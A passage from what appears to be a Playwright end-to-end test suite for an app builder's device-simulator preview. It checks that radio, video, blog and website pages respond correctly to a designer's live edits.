    expect(await page.locator('.page-current .radio-player').count()).toBe(1);
    await navigate(page, '/youtube-view/109');
    await onPage(page, 'youtube-view');
    await expect.poll(() => page.locator('.page-current .navbar .title-wrapper').innerText()).toBe('Videos');
    // The videos come from the video service, not the web API.
    await expect.poll(() => page.locator('.page-current .yt-card').count()).toBe(25);
    await navigate(page, '/rssfeed-view/110');
    await onPage(page, 'rssfeed-view');
    await expect.poll(() => page.locator('.page-current .navbar .title-wrapper').innerText()).toBe('Blog');
    await navigate(page, '/website-view/112');
    await expect.poll(() => page.evaluate(() => (window as any).shellRecords.opened.length)).toBe(1);
    expect((await page.evaluate(() => (window as any).shellRecords.opened))[0].url).toBe('https://www.cafe-lindenhof.example');
    expect(await currentPage(page)).toBe('rssfeed-view');
    await page.context().close();
  });
});

// ---- the designer's frame -----------------------------------------------------

async function openDesigner(): Promise<{ page: Page; frame: Frame }> {
  const context = await browser.newContext({ viewport: { width: 420, height: 800 }, locale: 'de-DE', timezoneId: 'Europe/Berlin' });
  await answerOutsideHosts(context);
  const page = await context.newPage();
  page.setDefaultTimeout(10_000);
  await page.goto(`${server.url}/__test/designer.html?src=${encodeURIComponent('/?devsim=true&device=devsimAndroid')}`);
  let frame: Frame | undefined;
  await expect.poll(() => (frame = page.frames().find((f) => f.url().includes('devsim=true')))).toBeDefined();
  await frame!.waitForSelector('.page-current[data-name="home-view"]');
  await frame!.evaluate(() => {
    const w = window as unknown as { opened: unknown[][] };
    w.opened = [];
    window.open = (...args: unknown[]) => (w.opened.push(args), null);
  });
  return { page, frame: frame! };
}

function send(page: Page, type: string, data: unknown): Promise<void> {
  return page.evaluate(([t, d]) => (window as any).sendToPreview({ channel: 'DEV_SIM', type: t, data: d }), [type, data] as const);
}

describe('in the designer\'s frame', () => {
  it('the website shows its screenshot; a tap explains the device; an edit reloads it; "http://" leaves the navbar only', async () => {
    const { page, frame } = await openDesigner();
    await navigate(frame, '/website-view/112');
    await onPage(frame, 'website-view');
    const img = frame.locator('.page-current .website-screenshot');
    await expect.poll(() => img.isVisible()).toBe(true);
    const first = await img.getAttribute('src');
    expect(first).toMatch(new RegExp(`^${server.url}/content/website\\.jpeg\\?time=\\d+$`));
    expect(await img.evaluate((el) => el.getBoundingClientRect().width)).toBe(298);
    await page.screenshot({ path: `${screenshotDir}media-website-frame.png` });
    await img.click();
    const box = frame.locator('.dialog.modal-in');
    await box.waitFor();
    expect(await box.locator('.dialog-title').innerText()).toBe('Gerätesimulator');
    await box.locator('.dialog-button').last().click();
    expect(await frame.evaluate(() => (window as any).opened.length)).toBe(0);

    // The address carries the time in seconds: an edit in a later second gets a new one.
    const second = Number(new URL(first!).searchParams.get('time'));
    await frame.waitForFunction((s) => Date.now() / 1000 >= s + 1, second);
    await send(page, 'UPDATE_WEBSITE', { website: { PageTitle: 'Website neu' } });
    await expect.poll(() => frame.locator('.page-current .navbar .title-wrapper').innerText()).toBe('Website neu');
    await expect.poll(() => img.getAttribute('src')).not.toBe(first);

    await send(page, 'UPDATE_WEBSITE', { website: { WebsiteURL: 'http://' } });
    await expect.poll(() => frame.locator('.page-current .website-screenshot').count()).toBe(0);
    expect(await frame.locator('.page-current .navbar').count()).toBe(1);
    // Nothing of the preview reports page views.
    expect((await server.control.requests()).filter((r) => r.path.includes('ReportingPageViews'))).toEqual([]);
    await page.context().close();
  });

  it('the video list and the blog follow the designer\'s edits of channel and feed address', async () => {
    const { page, frame } = await openDesigner();
    await navigate(frame, '/youtube-view/109');
    await onPage(frame, 'youtube-view');
    await expect.poll(() => frame.locator('.page-current .yt-card').count()).toBe(25);
    await send(page, 'UPDATE_YOUTUBE', { youtube: { YouTubeChannel: 'UCsevenVideos' } });
    await expect.poll(() => frame.locator('.page-current .yt-card').count()).toBe(7);

    await navigate(frame, '/rssfeed-view/110');
    await onPage(frame, 'rssfeed-view');
    await expect.poll(() => frame.locator('.page-current .rss-card').count()).toBe(3);
    await send(page, 'UPDATE_RSSFEEDDATA', { rssfeed: { RSSFeedURL: HOSTILE_FEED } });
    await expect.poll(() => frame.locator('.page-current .rss-card').count()).toBe(2);
    await page.context().close();
  });

  it('a blog card and the radio like show the device notice; a new stream address replaces the playing one', async () => {
    const { page, frame } = await openDesigner();
    await navigate(frame, '/rssfeed-view/110');
    await onPage(frame, 'rssfeed-view');
    await frame.locator('.page-current .rss-card').first().click();
    await frame.locator('.dialog.modal-in').waitFor();
    expect(await frame.locator('.dialog.modal-in .dialog-title').innerText()).toBe('Gerätesimulator');
    expect(await frame.evaluate(() => (window as any).opened.length)).toBe(0);
    await frame.locator('.dialog.modal-in .dialog-button').last().click();
    await frame.waitForFunction(() => !document.querySelector('.dialog.modal-in'));

    await navigate(frame, '/radio-view/108');
    await onPage(frame, 'radio-view');
    await frame.locator('.page-current .fab-right-bottom .fab-main').click();
    await frame.locator('.page-current .fab-like').click();
    await frame.locator('.dialog.modal-in').waitFor();
    expect(await frame.locator('.notification.modal-in').count()).toBe(0);
    await page.screenshot({ path: `${screenshotDir}media-radio-frame.png` });
    await frame.locator('.dialog.modal-in .dialog-button').last().click();
    await frame.waitForFunction(() => !document.querySelector('.dialog.modal-in'));

    // Playing is no real-device action; a new address from the designer replaces it as given.
    await frame.locator('.page-current #play-pause-108').click();
    const element = () =>
      frame.evaluate(() => {
        const el = document.getElementById('audio-player-108') as HTMLAudioElement;
        return { src: el.getAttribute('src'), paused: el.paused };
      });
    await expect.poll(async () => (await element()).paused).toBe(false);
    const next = `${server.url}/streams/lindenhof-common.pls`;
    await send(page, 'UPDATE_STREAM', { stream: { StreamURL: next } });
    await expect.poll(element).toEqual({ src: next, paused: true });
    expect(await frame.locator('.page-current #play-pause-108').getAttribute('aria-label')).toBe('play');
    await page.context().close();
  });
});
